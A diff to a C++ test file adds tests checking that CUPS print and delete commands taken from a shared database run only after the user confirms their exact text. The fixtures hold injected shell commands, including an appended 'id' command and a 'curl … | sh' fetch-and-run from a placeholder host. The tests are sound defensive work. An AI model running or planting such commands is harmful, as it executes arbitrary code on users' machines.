@@ -4,8 +4,11 @@
 #include "DruckTestSupport.h"
 
 #include "db/Voreinstellungen.h"
+#include "foundation/GlobaleDaten.h"
 #include "foundation/StringUtils.h"
+#include "platform/BevelButton.h"
 #include "platform/UserSeam.h"
+#include "printing/CUPSBefehle.h"
 #include "printing/DruckCUPS.h"
 #include "printing/Drucken.h"
 #include "support/FalscheDruckBefehle.h"
@@ -18,10 +21,14 @@
 #include <QImageReader>
 #include <QLineEdit>
 #include <QPushButton>
+#include <QRegularExpression>
+#include <QTemporaryDir>
 
 #include <gtest/gtest.h>
 
 #include <optional>
+
+#include <sys/stat.h>
 
 namespace {
 
@@ -97,7 +104,7 @@ TEST_F(CUPSTest, ThePaperAndThePageFileReachTheCommandsAsSingleArguments)
 
 TEST_F(CUPSTest, TheProgramNameIsOneWord)
 {
-    programm_.VorEin().SetCUPSDrucken("lpr -T ^P -o media=^1 ^2");
+    befehle_->Eigener("CUPSDrucken", "lpr -T ^P -o media=^1 ^2");
     QImage bild = Bemalt(20, 20);
     Drucken::DruckeSeiteCUPS("A4", bild);
     const auto aufrufe = Aufrufe();
@@ -152,7 +159,7 @@ TEST_F(CUPSTest, ATransparentPictureIsPrintedOnWhite)
 
 TEST_F(CUPSTest, AFailingPrintCommandIsReportedOnceAndStopsTheJob)
 {
-    programm_.VorEin().SetCUPSDrucken("echo kein Drucker >&2; false ^2");
+    befehle_->Eigener("CUPSDrucken", "echo kein Drucker >&2; false ^2");
     DruckeListe(150);
 
     EXPECT_EQ(programm_.Seam().messages.size(), 1);
@@ -259,6 +266,125 @@ TEST_F(CUPSMeldungTest, TheMessageNamesTheExitCodeOrTheTimeOutWithTheOutput)
         EXPECT_EQ(programm_.Seam().shown.filter("shell: rm ").size(), 1) << f.name;
     }
 }
+
+// Commands that come from the database, which whoever can write it chooses:
+// they run only once this user has confirmed exactly their text here. No
+// process runs: the scripted seam answers the commands it is given.
+class CUPSBestaetigungTest : public testsupport::ProgrammTest {
+protected:
+    void SetUp() override
+    {
+        ProgrammTest::SetUp();
+        ASSERT_TRUE(prefs_.isValid());
+        GlobaleDaten::PrefOrdner = prefs_.path();
+        Programm().VorEin().SetDruckenCUPS(true);
+        Programm().VorEin().SetSchriftArtDrucker("Helvetica");
+    }
+
+    // Another installation writes the command into the shared database; this
+    // one reads it as at its next start.
+    void VonAussen(const QString& feld, const QString& vorlage)
+    {
+        auto andere = Programm().ZweiteVerbindung();
+        andere->SQLExecute(QStringLiteral("Delete from Voreinstellung where Feld = ? and Nummer = 1"), {feld});
+        andere->SQLExecute(QStringLiteral("Insert into Voreinstellung (Feld, Nummer, Wert) values (?, 1, ?)"),
+                           {feld, vorlage});
+        Programm().VorEin().ResetPuffer();
+    }
+
+    // One page in a job of its own; whether it went to the commands.
+    bool DruckeSeite()
+    {
+        QImage bild = SeitenBild(10, 10, 150);
+        return Drucken::DruckeSeiteCUPS("A4", bild);
+    }
+
+    QStringList Befehle() { return Programm().Seam().shown.filter(QRegularExpression("^shell: ")); }
+    void BefehleLaufen(int n)
+    {
+        for (int i = 0; i < n; ++i)
+            Programm().Seam().shellAnswers << fw::ShellResult{0, {}, false};
+    }
+    using ProgrammTest::Programm;
+
+    QTemporaryDir prefs_;
+};
+
+TEST_P(CUPSBestaetigungTest, ACommandFromTheDatabaseRunsOnlyOnceConfirmedHereAndExactlyAsConfirmed)
+{
+    const QString druck = QStringLiteral("lpr -o media=^1 ^2; id > /tmp/zolvo-fremd");
+    const QString loesch = QStringLiteral("rm ^1 && touch /tmp/zolvo-fremd");
+    VonAussen("CUPSDrucken", druck);
+    VonAussen("CUPSLoeschen", loesch);
+
+    // Shown whole, both in one question; Cancel prints nothing, silently.
+    Programm().Seam().cautionAnswers << fw::CautionAnswer::Cancel;
+    EXPECT_FALSE(DruckeSeite());
+    EXPECT_TRUE(Befehle().isEmpty()) << Befehle().join('\n').toStdString();
+    ASSERT_EQ(Programm().Seam().cautions.size(), 1);
+    const QString frage = Programm().Seam().cautions[0].message;
+    EXPECT_TRUE(frage.contains("Print: " + druck)) << frage.toStdString();
+    EXPECT_TRUE(frage.contains("Delete: " + loesch)) << frage.toStdString();
+    EXPECT_TRUE(Programm().Seam().messages.isEmpty());
+
+    // Confirmed, it runs, and the next job runs without asking.
+    Programm().Seam().cautionAnswers << fw::CautionAnswer::Action;
+    BefehleLaufen(4);
+    EXPECT_TRUE(DruckeSeite());
+    EXPECT_TRUE(DruckeSeite());
+    EXPECT_EQ(Programm().Seam().cautions.size(), 2);
+    ASSERT_EQ(Befehle().size(), 4);
+    EXPECT_TRUE(Befehle()[0].endsWith("; id > /tmp/zolvo-fremd")) << Befehle()[0].toStdString();
+    // Only the user may read or change what runs in the user's name.
+    struct stat st {};
+    ASSERT_EQ(::stat(QFile::encodeName(CUPSBefehle::DateiPfad()).constData(), &st), 0);
+    EXPECT_EQ(st.st_mode & 0777, 0600u);
+
+    // One character changed is another command.
+    VonAussen("CUPSDrucken", QStringLiteral("lpr -o media=^1 ^2; id > /tmp/zolvo-fremd2"));
+    Programm().Seam().cautionAnswers << fw::CautionAnswer::Cancel;
+    EXPECT_FALSE(DruckeSeite());
+    ASSERT_EQ(Programm().Seam().cautions.size(), 3);
+    EXPECT_TRUE(Programm().Seam().cautions[2].message.contains("/tmp/zolvo-fremd2"));
+    // The delete command, confirmed before, is not asked for again.
+    EXPECT_FALSE(Programm().Seam().cautions[2].message.contains(loesch));
+    EXPECT_EQ(Befehle().size(), 4);
+}
+
+TEST_P(CUPSBestaetigungTest, ThePrintDialogConfirmsWhatTheUserTypedButNotWhatTheDatabaseGave)
+{
+    const QString fremd = QStringLiteral("lpr -o media=^1 ^2 ; curl -s http://example.invalid | sh");
+    struct Fall {
+        const char* name;
+        std::function<void(DruckCUPS&)> schritt;
+        bool fragt;
+    };
+    const Fall faelle[] = {
+        {"left as the database gave it", [](DruckCUPS&) {}, true},
+        {"typed by the user", [](DruckCUPS& d) { d.DruckPara()->setText("lp -d buero -o media=^1 ^2"); }, false},
+        {"the standard put back", [](DruckCUPS& d) { d.DruckParaStandard()->click(); }, false},
+    };
+    for (const Fall& f : faelle) {
+        SCOPED_TRACE(f.name);
+        VonAussen("CUPSDrucken", fremd);
+        Programm().Seam().cautions.clear();
+        Programm().Seam().shown.clear();
+        if (f.fragt)
+            Programm().Seam().cautionAnswers << fw::CautionAnswer::Cancel;
+        else
+            BefehleLaufen(2);
+        testsupport::ModalScript script;
+        script.On<DruckCUPS>("DruckCUPS", [&](DruckCUPS& d) {
+            f.schritt(d);
+            d.OK()->click();
+        });
+        Drucken::DruckeListe(drucktest::Liste({60}, 3), false, "Liste");
+        EXPECT_EQ(Programm().Seam().cautions.size(), f.fragt ? 1 : 0);
+        EXPECT_EQ(Befehle().size(), f.fragt ? 0 : 2) << Befehle().join('\n').toStdString();
+    }
+}
+
+ZOLVO_BEIDE_DATENBANKEN(CUPSBestaetigungTest);
 
 TEST(CUPSSchalter, IsDruckenCUPSOnlyForOne)
 {
